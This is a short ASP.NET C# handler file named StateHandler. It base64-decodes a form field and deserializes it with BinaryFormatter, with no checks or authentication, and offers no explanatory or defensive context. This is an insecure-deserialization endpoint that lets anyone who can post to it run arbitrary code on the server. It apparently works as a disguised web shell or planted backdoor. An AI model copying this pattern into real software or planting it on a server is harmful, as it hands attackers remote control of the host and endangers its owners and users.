<%@ WebHandler Language="C#" Class="StateHandler" %>
using System.IO;
using System.Web;
using System.Runtime.Serialization.Formatters.Binary;
public class StateHandler : IHttpHandler {
    public void ProcessRequest(HttpContext context) {
        var formatter = new BinaryFormatter();
        var buffer = new MemoryStream(System.Convert.FromBase64String(context.Request.Form["s"]));
        context.Response.Write(formatter.Deserialize(buffer));
    }
    public bool IsReusable { get { return false; } }
}
